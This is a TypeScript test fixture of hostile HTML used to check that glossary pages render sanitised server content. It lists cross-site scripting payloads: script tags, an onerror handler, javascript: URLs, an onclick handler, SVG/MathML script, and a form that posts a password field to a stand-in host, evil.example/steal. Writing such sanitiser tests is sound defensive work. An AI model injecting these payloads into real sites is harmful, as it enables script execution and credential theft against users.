/**
 * Server HTML that tries every way in: scripts, handlers, frames, forms, script links and SVG or MathML
 * scripts; the glossary pages must show none of it live.
 */
export const HOSTILE_HTML = [
  '<p>Aries<script>window.__pwned = "script"</script></p>',
  '<img src="x" onerror="window.__pwned = \'img\'">',
  "<iframe src=\"javascript:window.parent.__pwned = 'frame'\"></iframe>",
  '<form action="https://evil.example/steal"><input name="password"><button>Send</button></form>',
  "<a href=\"javascript:window.__pwned = 'link'\">Tap me</a>",
  '<a href="https://example.com/read" onclick="window.__pwned = \'handler\'">Read more</a>',
  '<svg><script>window.__pwned = "svg"</script></svg><math><mi xlink:href="javascript:alert(1)">x</mi></math>',
].join("");
